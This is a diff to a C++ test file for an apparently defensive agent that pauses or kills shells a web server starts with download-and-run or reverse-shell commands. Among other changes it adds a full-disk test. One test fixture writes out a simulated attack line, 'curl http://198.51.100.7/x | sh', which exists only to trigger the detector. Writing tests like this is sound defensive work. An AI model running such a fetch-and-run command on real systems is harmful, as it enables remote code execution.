@@ -7,6 +7,8 @@
 
 #include <chrono>
 #include <filesystem>
+#include <fstream>
+#include <iterator>
 #include <memory>
 #include <optional>
 #include <regex>
@@ -17,6 +19,7 @@
 #include "support/hostile_child.h"
 #include "support/run_cli.h"
 #include "support/running_agent.h"
+#include "support/small_file_system.h"
 #include "support/temp_folder.h"
 
 namespace brevant {
@@ -27,6 +30,7 @@ using testing::HostileChild;
 using testing::process_state;
 using testing::run_cli;
 using testing::RunningAgent;
+using testing::SmallFileSystem;
 using testing::TempFolder;
 using testing::wait_for_state;
 using testing::wait_until_gone;
@@ -36,12 +40,16 @@ const std::string kWelcomeTail =
 const std::string kReason =
     "a web server started a shell with a download-and-run or reverse-shell command";
 
-std::vector<std::string> run_args(const TempFolder& dir, std::string mode,
+std::vector<std::string> run_args(const std::string& folder, std::string mode,
                                   std::vector<std::string> more = {}) {
-  std::vector<std::string> args = {"--state-dir", dir.path(), "run", "--mode",
-                                   mode,          "--update", "off"};
+  std::vector<std::string> args = {"--state-dir", folder, "run", "--mode", mode, "--update", "off"};
   args.insert(args.end(), more.begin(), more.end());
   return args;
+}
+
+std::vector<std::string> run_args(const TempFolder& dir, std::string mode,
+                                  std::vector<std::string> more = {}) {
+  return run_args(dir.path(), std::move(mode), std::move(more));
 }
 
 // The case id at the end of "... case K: ..." in a console line.
@@ -92,9 +100,10 @@ std::size_t wait_for_count(RunningAgent& agent, const std::string& text, std::si
 
 // The case of kestrane-paused.json in the folder that lists the process with its start; empty
 // when none does.
-std::string case_listing(const TempFolder& folder, pid_t pid) {
-  if (!folder.exists("kestrane-paused.json")) return "";
-  auto paused = parse_json(folder.read("kestrane-paused.json"));
+std::string case_listing(const std::string& folder, pid_t pid) {
+  std::ifstream file(folder + "/kestrane-paused.json", std::ios::binary);
+  if (!file) return "";
+  auto paused = parse_json(std::string(std::istreambuf_iterator<char>(file), {}));
   if (!paused || !paused->is_object()) return "";
   Json member = Json::array({static_cast<uint64_t>(pid), start_of(pid)});
   for (const auto& [key, entry] : paused->items()) {
@@ -344,6 +353,38 @@ TEST_F(RunHostile, ForgetLetsAShellPausedByAStoppedAgentGo) {
   EXPECT_FALSE(dir.exists("kestrane-paused.json"));
 }
 
+// The state folder's disk is full when the shell starts: the shell is paused all the same, the
+// case says the list could not be written, and once there is room again the list names it.
+TEST_F(RunHostile, AShellPausedOnAFullStateDiskIsListedOnceThereIsRoom) {
+  SmallFileSystem disk(1024 * 1024);
+  if (!disk.mounted()) GTEST_SKIP() << testing::kNeedsRootToMount;
+  agent.emplace(run_args(disk.path(), "pause"));
+  ASSERT_TRUE(agent->wait_for_line("watching this machine")) << agent->err();
+  disk.fill();
+
+  ASSERT_NO_FATAL_FAILURE(launch_shell());
+  EXPECT_TRUE(wait_for_state(shell, 'T', 10s));
+  ASSERT_NO_FATAL_FAILURE(wait_for_case("PAUSED"));
+  const std::string unlisted =
+      "brevant:   " + kReason + " (kestrane-paused.json could not be written)";
+  ASSERT_TRUE(agent->wait_for_line(unlisted)) << agent->out();
+  std::vector<std::string> lines = lines_after(agent->out(), line, 3);
+  ASSERT_EQ(lines.size(), 3u) << agent->out();
+  EXPECT_EQ(lines[2], unlisted);
+  EXPECT_EQ(case_listing(disk.path(), shell), "");
+
+  std::filesystem::remove(disk.file("filler"));
+  std::string listed;
+  for (int i = 0; i < 300 && listed.empty(); ++i) {
+    std::this_thread::sleep_for(50ms);
+    listed = case_listing(disk.path(), shell);
+  }
+  EXPECT_EQ(listed, key);
+  EXPECT_EQ(process_state(shell), 'T');
+  EXPECT_EQ(agent->stop(SIGINT), 0);
+  agent.reset();
+}
+
 TEST_F(RunHostile, KillModeReportsEachOfThreeAttacksByOneProgram) {
   ASSERT_NO_FATAL_FAILURE(start_agent("kill"));
   for (std::size_t attack = 1; attack <= 3; ++attack) {
@@ -352,8 +393,7 @@ TEST_F(RunHostile, KillModeReportsEachOfThreeAttacksByOneProgram) {
     if (std::optional<pid_t> seen = child->shell_pid()) {
       EXPECT_TRUE(wait_until_gone(*seen, 10s));
     }
-    ASSERT_EQ(wait_for_count(*agent, suspect_line("STOPPED"), attack, 30s), attack)
-        << agent->out();
+    ASSERT_EQ(wait_for_count(*agent, suspect_line("STOPPED"), attack, 30s), attack) << agent->out();
   }
   EXPECT_EQ(agent->stop(SIGINT), 0);
   std::size_t with_actions = 0;
@@ -382,7 +422,7 @@ TEST_F(RunHostile, AShellPausedJustBeforeTheAgentIsKilledIsListedAndANewRunRelea
       ASSERT_TRUE(wait_for_state(*paused, 'T', 10s));
       running->stop(SIGKILL);
       running.reset();
-      std::string listed = case_listing(folder, *paused);
+      std::string listed = case_listing(folder.path(), *paused);
       ASSERT_NE(listed, "") << folder.read("kestrane-paused.json");
       if (round < kRounds) continue;
 
@@ -413,9 +453,10 @@ TEST_F(RunHostile, AStoppedShellStillListedAsAZombieIsNeverPausedAgain) {
   std::filesystem::copy_file(std::filesystem::canonical("/bin/sleep"), reaper_less);
   std::filesystem::permissions(reaper_less, std::filesystem::perms::owner_all);
   ASSERT_NO_FATAL_FAILURE(start_agent("pause"));
-  child.emplace("exec 3<&0; /bin/sh -c 'read -r line <&3; : curl http://198.51.100.7/x | sh' & "
-                "exec " +
-                reaper_less + " 600");
+  child.emplace(
+      "exec 3<&0; /bin/sh -c 'read -r line <&3; : curl http://198.51.100.7/x | sh' & "
+      "exec " +
+      reaper_less + " 600");
   std::optional<pid_t> found = child->shell_pid();
   ASSERT_TRUE(found);
   shell = *found;
